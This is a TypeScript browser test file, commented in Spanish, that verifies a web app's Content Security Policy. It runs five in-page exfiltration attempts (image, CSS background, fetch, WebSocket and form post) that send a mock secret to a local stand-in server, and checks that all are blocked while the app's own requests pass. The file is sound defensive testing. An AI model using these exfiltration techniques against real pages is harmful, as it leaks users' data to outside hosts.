import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { createServer as createNetServer } from 'node:net';
import type { AddressInfo } from 'node:net';
import { abrirTelefono, cerrarNavegador, type Telefono } from './soporte/telefono';
import { servidor, DEMO } from './soporte/servidor';
import { entrar } from './soporte/app';
import { abrirFormulario } from './soporte/recorrido';
import { PUERTO_REST, PUERTO_SUBIDA } from './soporte/puertos';
import { entradasDemo, formularioDemo } from '../server/demo/catalogo';

/**
 * La política de contenido de la página como segundo muro: aunque un marcado hostil llegara a correr en la página,
 * nada sale hacia un origen que no es el de la aplicación ni el del servidor de formularios. Las pruebas atacan desde
 * la página misma (`page.evaluate`) con un formulario abierto, y un servidor aparte en 127.0.0.1 hace de "otro
 * origen": no debe recibir ni una conexión. Lo propio de la aplicación (REST, socket, subida de fotos, img/) pasa.
 */

afterAll(cerrarNavegador);

interface Violacion {
  directiva: string;
  bloqueada: string;
}

/**
 * El otro origen: un servidor TCP en 127.0.0.1 que anota cada conexión, cada byte que le llega y la primera línea de
 * cada petición (también la de un WebSocket), y contesta 200 a todo.
 */
async function abrirOtroOrigen() {
  const visitas: string[] = [];
  let conexiones = 0;
  let bytes = 0;
  const servidorTcp = createNetServer((s) => {
    conexiones++;
    s.on('data', (trozo) => {
      bytes += trozo.length;
      visitas.push(trozo.toString('latin1').split('\r\n')[0]);
      s.end(
        'HTTP/1.1 200 OK\r\nAccess-Control-Allow-Origin: *\r\nContent-Length: 2\r\nConnection: close\r\n\r\nok',
      );
    });
    s.on('error', () => {});
  });
  await new Promise<void>((listo) => servidorTcp.listen(0, '127.0.0.1', listo));
  const { port } = servidorTcp.address() as AddressInfo;
  return {
    http: `http://127.0.0.1:${port}`,
    ws: `ws://127.0.0.1:${port}`,
    visitas,
    conexiones: () => conexiones,
    bytes: () => bytes,
    cerrar: () => new Promise<void>((listo) => servidorTcp.close(() => listo())),
  };
}

type Destino = { http: string; ws: string };

/** Un ataque: lo que corre en la página contra el otro origen y la directiva que debe frenarlo. */
interface Ataque {
  nombre: string;
  directiva: string;
  correr: (d: Destino) => void;
  /**
   * Chromium abre de antemano una conexión hacia el destino de una navegación, antes de que la política la frene:
   * la conexión queda vacía (ni un byte llega por ella).
   */
  conexionVacia?: true;
}

const ataques: Ataque[] = [
  {
    nombre: 'una imagen',
    directiva: 'img-src',
    correr: (d) => {
      const img = document.createElement('img');
      img.src = `${d.http}/imagen?respuesta=secreta`;
      document.body.append(img);
    },
  },
  {
    nombre: 'un fondo de CSS',
    directiva: 'img-src',
    correr: (d) => {
      const div = document.createElement('div');
      div.setAttribute(
        'style',
        `width:20px;height:20px;background-image:url(${d.http}/fondo?respuesta=secreta)`,
      );
      document.body.append(div);
    },
  },
  {
    nombre: 'un fetch',
    directiva: 'connect-src',
    correr: (d) => {
      fetch(`${d.http}/fetch`, { method: 'POST', body: 'respuesta=secreta', mode: 'no-cors' }).catch(
        () => {},
      );
    },
  },
  {
    nombre: 'un WebSocket',
    directiva: 'connect-src',
    correr: (d) => {
      try {
        new WebSocket(`${d.ws}/socket`);
      } catch {
        // Algunos navegadores lo rechazan en el constructor; el aviso de la política sale igual.
      }
    },
  },
  {
    nombre: 'el envío de un <form action>',
    directiva: 'form-action',
    correr: (d) => {
      const form = document.createElement('form');
      form.method = 'post';
      form.action = `${d.http}/formulario`;
      const campo = document.createElement('input');
      campo.name = 'respuesta';
      campo.value = 'secreta';
      form.append(campo);
      document.body.append(form);
      form.submit();
    },
    conexionVacia: true,
  },
];

/** Un formulario corto y sano, con la imagen de su lámina en `imagen`. */
const formulario = (idformulario: number, nombre: string, imagen: string) =>
  formularioDemo(
    idformulario,
    nombre,
    [entradasDemo.seccion(1, nombre), entradasDemo.texto(2, 'Cliente'), entradasDemo.fin(3)],
    { imagen },
  );

/**
 * Lo que la política frenó, una vez cada cosa: la página lleva la misma política en la cabecera y en su `<meta>`, y
 * el navegador informa lo que frena cada una de las dos.
 */
const violaciones = async (t: Telefono) => {
  const todas = await t.page.evaluate(
    () => (window as unknown as { __violaciones: Violacion[] }).__violaciones,
  );
  return [...new Map(todas.map((v) => [`${v.directiva} ${v.bloqueada}`, v])).values()];
};

describe('política de contenido de la página', () => {
  let otro: Awaited<ReturnType<typeof abrirOtroOrigen>>;
  let t: Telefono;

  beforeAll(async () => {
    await servidor.reiniciar();
    otro = await abrirOtroOrigen();
    // La lámina de un formulario del catálogo trae su imagen de otro origen: también es una salida.
    await servidor.catalogo(DEMO.email, [
      formulario(171, 'Formulario con lámina ajena', `${otro.http}/lamina.png?usuario=demo`),
    ]);
    t = await abrirTelefono();
    await t.context.addInitScript(() => {
      const w = window as unknown as { __violaciones: Violacion[] };
      w.__violaciones = [];
      document.addEventListener(
        'securitypolicyviolation',
        (e) => w.__violaciones.push({ directiva: e.effectiveDirective, bloqueada: e.blockedURI }),
        true,
      );
    });
    await t.page.goto('/');
    await entrar(t.page);
  });

  afterAll(async () => {
    await t?.context.close();
    await otro?.cerrar();
  });

  it('la imagen de una lámina del catálogo en otro origen no se pide', async () => {
    await expect
      .poll(async () => (await violaciones(t)).filter((v) => v.bloqueada.startsWith(otro.http)))
      .toEqual([{ directiva: 'img-src', bloqueada: `${otro.http}/lamina.png?usuario=demo` }]);
    await abrirFormulario(t.page, 'Formulario con lámina ajena');
    // Lo único que la política frenó hasta aquí es esa imagen: lo propio de la aplicación pasó.
    expect((await violaciones(t)).filter((v) => !v.bloqueada.startsWith(otro.http))).toEqual([]);
    expect(otro.conexiones()).toBe(0);
  });

  it.each(ataques)('desde la página, $nombre hacia otro origen no sale ($directiva)', async (ataque) => {
    await t.page.evaluate(() => {
      (window as unknown as { __violaciones: Violacion[] }).__violaciones = [];
    });
    const conexionesAntes = otro.conexiones();
    await t.page.evaluate(ataque.correr, { http: otro.http, ws: otro.ws });
    await expect
      .poll(async () => (await violaciones(t)).find((v) => v.bloqueada.includes(otro.http.slice(7))))
      .toMatchObject({ directiva: ataque.directiva });
    expect({ visitas: otro.visitas, bytes: otro.bytes() }).toEqual({ visitas: [], bytes: 0 });
    expect(otro.conexiones() - conexionesAntes).toBeLessThanOrEqual(ataque.conexionVacia ? 1 : 0);
    expect(t.page.url()).toContain(`localhost:${PUERTO_REST}/`);
  });

  it('lo propio de la aplicación pasa: REST, socket, subida de fotos e imágenes de img/', async () => {
    await t.page.evaluate(() => {
      (window as unknown as { __violaciones: Violacion[] }).__violaciones = [];
    });
    const resultado = await t.page.evaluate(
      async ({ rest, subida, socket }) => {
        const login = await fetch(`${rest}/validateLogin`, {
          method: 'POST',
          headers: { 'Content-Type': 'application/json' },
          body: JSON.stringify({ email: 'nadie@ostrel.example', password: 'x' }),
        });
        const cuerpo = new FormData();
        cuerpo.append('fkidempresa', '12');
        cuerpo.append(
          'file',
          new Blob([new Uint8Array([0xff, 0xd8, 0xff, 0xd9])], { type: 'image/jpeg' }),
          'CSP1.jpg',
        );
        const foto = await fetch(subida, { method: 'POST', body: cuerpo });
        const abierto = await new Promise<boolean>((listo) => {
          const ws = new WebSocket(`${socket}/socket.io/?EIO=4&transport=websocket`);
          ws.onopen = () => {
            ws.close();
            listo(true);
          };
          ws.onerror = () => listo(false);
        });
        const img = new Image();
        img.src = 'img/camera.png';
        await img.decode();
        return { login: login.status, foto: foto.status, abierto, ancho: img.naturalWidth };
      },
      {
        rest: `http://localhost:${PUERTO_REST}`,
        subida: `http://localhost:${PUERTO_SUBIDA}/kavrin/ftp.php`,
        socket: `ws://localhost:${PUERTO_REST}`,
      },
    );
    expect(resultado).toMatchObject({ login: 200, foto: 200, abierto: true });
    expect(resultado.ancho).toBeGreaterThan(0);
    expect(await violaciones(t)).toEqual([]);
    expect((await servidor.fotos()).map((f) => f.nombre)).toContain('CSP1.jpg');
    // El socket de la aplicación anunció al usuario al entrar.
    await expect
      .poll(async () => (await servidor.eventos()).some((e) => e.evento === 'registrame'))
      .toBe(true);
    expect({ visitas: otro.visitas, bytes: otro.bytes() }).toEqual({ visitas: [], bytes: 0 });
  });
});
